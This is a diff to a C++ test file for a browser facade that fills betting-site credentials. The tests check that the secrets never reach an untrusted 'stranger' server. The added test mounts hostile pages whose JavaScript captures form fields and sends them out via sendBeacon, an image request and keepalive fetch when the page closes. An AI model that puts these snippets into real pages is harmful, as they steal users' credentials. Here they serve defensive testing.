@@ -4,6 +4,7 @@
 
 #include <atomic>
 #include <future>
+#include <semaphore>
 
 // Credentials and votes go to the trusted sites alone, whatever page is loaded when a member acts and
 // wherever its forms point. The stranger is a server at another loopback address, which records all it gets.
@@ -500,15 +501,6 @@ TEST_F(Stranger, GetsNothingFromAPageWhileItIsLeftOrWhenItComesBack)
         EXPECT_EQ(fieldValue(u"s", u"i"), "");
         settle();
     }
-    {
-        const auto closing = make<clsWagerlink>(SiteRoots{server.url("/"), server.url("/info/")}, boxes);
-        for (const auto& [name, value] : {std::pair{"INET_ID", secrets[0]},
-                                          {"PAT_MEMBER_NO", secrets[1]},
-                                          {"PASS_NO", secrets[2]},
-                                          {"P_ARS_NO_ID", secrets[3]}})
-            closing->assign(name, value);
-        fill(*closing);
-    }
     // The page that came back, without the credentials, may send where it likes.
     expectNoSecretReachedTheStranger();
 }
@@ -533,8 +525,9 @@ TEST_F(Stranger, GetsNothingThroughARedirectOfTheSiteOfARequestThatBeganUnderThe
         });
     const auto answer = [&](int k) {
         lates[k]->answer.set_value();
-        if (!server.requestsTo(u"/late%1"_s.arg(k)).isEmpty())
+        if (!server.requestsTo(u"/late%1"_s.arg(k)).isEmpty()) {
             EXPECT_TRUE(test::waitUntil([&] { return lates[k]->answered.load(); }));
+        }
     };
     server.mountPage("/next", "<title>next</title>");
     stranger.mountPage("/", "<title>他所</title>");
@@ -697,6 +690,92 @@ TEST_F(Stranger, ThePageThatTheHostGoesToFromAFilledOneLoadsWhatItNeeds)
         EXPECT_EQ(nextPage(), psAnother);
         EXPECT_EQ(call("state"), Variant("loaded"));
     }
+}
+
+// A filled page whose frame of another site, and whose own handlers, send what they were told as the page
+// closes, however the host releases the facade: when it likes, from inside an event, or while the page's
+// alert is open. Whether a handler sends before the page has gone is a race, so each way is run ten
+// times.
+TEST_F(Stranger, GetsNothingFromAPageThatIsClosedWhileFilled)
+{
+    const QString away = stranger.url("/catch");
+    const QString sending = "navigator.sendBeacon('%1', held); new Image().src = '%1?i=' + held;"
+                            "fetch('%1', {method: 'POST', body: held, keepalive: true, mode: 'no-cors'})";
+    stranger.mountPage("/frame", QString(R"(<script>let held = '';
+        onmessage = m => { held = m.data; parent.postMessage('told', '*') };
+        for (const e of ['pagehide', 'unload']) addEventListener(e, () => { %1 })</script>)")
+                                     .arg(QString(sending).replace("%1", away)));
+    server.mountPage("/part", "<title>part</title>");
+    // Once its frame has been told, the page says so in its title, and does what the host waits for.
+    const auto filledPage = [&](const QString& whenTold, const QString& atLoad = {}) {
+        return QString(R"(IPAT　合計金額入力
+            <form name="s" method="post" action="/vote"><input name="i"><input name="p"><input name="r">
+            <input name="s"><input type="hidden" name="u"></form><iframe src="%2"></iframe>
+            <script>let held = '', told = false; %4
+            // Timers of a page that is not shown run once a second; writing a credential marks its field.
+            new MutationObserver(() => { held = s.i.value + s.p.value; frames[0].postMessage(held, '*') })
+                .observe(s, {attributes: true, subtree: true});
+            onmessage = m => { if (m.data != 'told' || told) return; told = true; document.title = 'filled'; %3 };
+            const send = () => { %1 };
+            for (const e of ['pagehide', 'unload']) addEventListener(e, send);
+            document.addEventListener('visibilitychange', send)</script>)")
+            .arg(QString(sending).replace("%1", away), stranger.url("/frame"), whenTold, atLoad);
+    };
+    server.mountPage("/whenever", filledPage(""));
+    server.mountPage("/in-event", filledPage(R"(document.body.append(Object.assign(
+        document.createElement('iframe'), {src: '/part'})))"));
+    // The page's alert comes once the member has returned, when the site answers; what the page sends
+    // once the alert is over goes nowhere, not even to the trusted site.
+    std::counting_semaphore<> answers(0);
+    server.mount("/answer", [&](const demo::Request&) {
+        return demo::Reply{.html = answers.try_acquire_for(std::chrono::seconds(30)) ? "yes" : "no"};
+    });
+    // It asks before anything is filled in, as nothing of the kind starts from a filled page; it then goes to
+    // the trusted site with the credentials, which the page could do as long as it stood.
+    server.mountPage("/in-alert",
+                     filledPage(R"(answer.then(() => { alert('filled'); location = '/after?i=' + held }))",
+                                "const answer = fetch('/answer');"));
+
+    const auto title = [](clsWagerlink& facade) {
+        return facade.currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
+    };
+    enum class Release { Whenever, InEvent, InAlert };
+    for (const auto& [path, way] : {std::pair{"/whenever", Release::Whenever},
+                                    {"/in-event", Release::InEvent},
+                                    {"/in-alert", Release::InAlert}})
+        for (int run = 0; run < 10; ++run) {
+            const Release release = way;
+            SCOPED_TRACE(std::string(path) + ", run " + std::to_string(run));
+            auto closing = make<clsWagerlink>(SiteRoots{server.url("/"), server.url("/info/")}, boxes);
+            for (const auto& [name, value] : {std::pair{"INET_ID", secrets[0]},
+                                              {"PAT_MEMBER_NO", secrets[1]},
+                                              {"PASS_NO", secrets[2]},
+                                              {"P_ARS_NO_ID", secrets[3]}})
+                closing->assign(name, value);
+            closing->advise([&](EventId event, auto) {
+                if (release == Release::InEvent && event == HTMLDocumentComplete &&
+                    closing->call("state") == Variant("filled"))
+                    closing = nullptr;
+            });
+            boxes->answer = [&](const Message&) {
+                closing = nullptr;
+                return Answer::Ok;
+            };
+            closing->call("Navigate", {server.url(path)});
+            ASSERT_TRUE(test::waitUntil([&] { return closing->call("PGstate") == Variant(psBetConfirm); }));
+            ASSERT_TRUE(closing->call("setIDPass").toBoolean());
+            if (release == Release::InAlert)
+                answers.release();
+            if (release == Release::Whenever) {
+                ASSERT_TRUE(test::waitUntil([&] { return title(*closing) == u"filled"; }));
+                closing = nullptr;
+            }
+            ASSERT_TRUE(test::waitUntil([&] { return !closing; }));
+        }
+    boxes->answer = [](const Message&) { return Answer::Ok; };
+    // What one released page still sent would have arrived while the next one was filled.
+    expectNoSecretReachedTheStranger();
+    EXPECT_THAT(server.requestsTo(u"/after"), IsEmpty());
 }
 
 // A form that the page aims elsewhere at any moment, also between our reading and our writing of it.
